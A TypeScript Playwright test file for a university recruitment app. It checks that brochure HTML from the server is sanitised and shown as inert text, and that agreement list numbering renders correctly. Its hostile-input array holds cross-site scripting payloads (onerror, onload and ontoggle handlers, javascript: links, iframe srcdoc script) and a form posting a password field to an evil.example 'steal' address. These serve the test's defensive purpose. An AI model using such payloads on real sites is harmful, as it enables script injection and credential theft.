import { describe, expect, it } from 'vitest';
import { baseUrl, host, openApp, shownRoute, waitForRoute } from './harness.ts';

const BROCHURE = 'pages/university/student-recruitment-brochure-detail';

// Every way a brochure body could try to run code, leave the app or cover it. Each attempt that
// ran would set `window.__pwned` (or ask the evil address, or show a dialog).
const HOSTILE = [
  '<p class="ok">正文第一段</p>',
  '<img src="/no-such-picture.png" onerror="window.__pwned = \'img onerror\'">',
  '<p onclick="window.__pwned = \'onclick\'" onmouseover="window.__pwned = \'onmouseover\'">点这里</p>',
  '<a class="js" href="javascript:window.__pwned = \'javascript link\'">脚本链接</a>',
  '<a href=" JaVaScRiPt:window.__pwned=\'mixed case link\'">大小写链接</a>',
  '<svg onload="window.__pwned = \'svg onload\'"><circle r="5"></circle></svg>',
  '<iframe srcdoc="<script>parent.__pwned = \'srcdoc\'</script>"></iframe>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<details open ontoggle="window.__pwned = \'ontoggle\'"><summary>展开</summary></details>',
  '<div class="van-overlay" style="position: fixed; inset: 0; z-index: 99999; background: red">覆盖层</div>',
  '<div style="position:absolute;top:0;left:0;width:100vw;height:100vh;z-index:99999">绝对定位</div>',
  '<form action="https://evil.example/steal"><input name="pwd"><button>提交</button></form>',
  "<script>window.__pwned = 'script'</script>",
  '<style>.rt-titlebar{display:none}</style>',
].join('');

describe('server HTML in the browser', () => {
  it('should show hostile brochure HTML as inert text and formatting inside its own box', async () => {
    // A context of its own (the app's storage seeded by openApp), with the stand-in's brochure
    // given the hostile body in place of its own; the page under test opens after that.
    const app = await openApp();
    const { context } = app;
    const evil: string[] = [];
    await context.route(/evil\.example/, (route) => {
      evil.push(route.request().url());
      return route.abort();
    });
    await context.route(/\/api\/University\/GetUniversityNewsById\?/, async (route) => {
      const res = await route.fetch();
      const env = (await res.json()) as { data: Record<string, unknown> };
      await route.fulfill({ response: res, json: { ...env, data: { ...env.data, unwDescribe: HOSTILE } } });
    });
    const page = await context.newPage();
    const errors: string[] = [];
    page.on('pageerror', (e) => errors.push(String(e)));
    const dialogs: string[] = [];
    page.on('dialog', (d) => {
      dialogs.push(d.message());
      void d.dismiss();
    });
    await page.goto(`${baseUrl()}/#/${BROCHURE}?unwId=101`);
    await waitForRoute(page, BROCHURE);
    const body = host(page, BROCHURE).locator('.brochure__body .rich-text');
    await expect.poll(() => body.locator('p').first().textContent()).toBe('正文第一段');

    // Hover and click whatever is left, as a reader would.
    await body.locator('p', { hasText: '点这里' }).hover();
    await body.locator('p', { hasText: '点这里' }).click();
    for (const name of ['脚本链接', '大小写链接']) await body.getByText(name).click();
    await page.waitForTimeout(300);

    const found = await body.evaluate((el) => {
      const all = [...el.querySelectorAll('*')];
      return {
        tags: [...new Set(all.map((e) => e.tagName.toLowerCase()))].sort(),
        handlers: all.flatMap((e) => [...e.attributes].map((a) => a.name).filter((n) => n.startsWith('on'))),
        hrefs: [...el.querySelectorAll('a')].map((a) => a.getAttribute('href')),
        classes: all.filter((e) => e.hasAttribute('class')).length,
        placed: all.filter((e) => getComputedStyle(e).position !== 'static').length,
        text: el.textContent,
        pwned: (window as unknown as { __pwned?: string }).__pwned ?? null,
      };
    });
    expect(found.pwned).toBeNull();
    expect(dialogs).toEqual([]);
    expect(evil).toEqual([]);
    for (const tag of ['script', 'style', 'svg', 'iframe', 'meta', 'form', 'input', 'button'])
      expect(found.tags).not.toContain(tag);
    expect(found.handlers).toEqual([]);
    expect(found.hrefs).toEqual([null, null]);
    expect(found.classes).toBe(0);
    expect(found.placed).toBe(0);
    // The overlays' words stay as plain text; the page is not covered: the back arrow still works.
    expect(found.text).toContain('覆盖层');
    expect(found.text).toContain('绝对定位');
    await expect(page.locator('.rt-titlebar').isVisible()).resolves.toBe(true);
    await expect(shownRoute(page)).resolves.toBe(BROCHURE);
    expect(errors).toEqual([]);
    await app.close();
  });

  it('should number the sections of a formatted text, inside its box', async () => {
    // The agreement's sections are an ordered list: "适用范围" is section 1, and the "7." written
    // into the last item only reads right after six visible numbers.
    const app = await openApp('pages/index/agreement');
    const { page } = app;
    await waitForRoute(page, 'pages/index/agreement');
    const list = host(page, 'pages/index/agreement').locator('.rich-text ol').first();
    await list.locator('li').first().waitFor();
    const look = await list.evaluate((ol) => {
      const li = ol.querySelector('li') as HTMLElement;
      const box = (ol.closest('.rich-text') as HTMLElement).getBoundingClientRect();
      return {
        marker: getComputedStyle(li).listStyleType,
        // room for the marker between the box's edge and the text
        room: li.getBoundingClientRect().left - box.left,
      };
    });
    expect(look.marker).toBe('decimal');
    expect(look.room).toBeGreaterThanOrEqual(16);
    await app.close();
  });
});
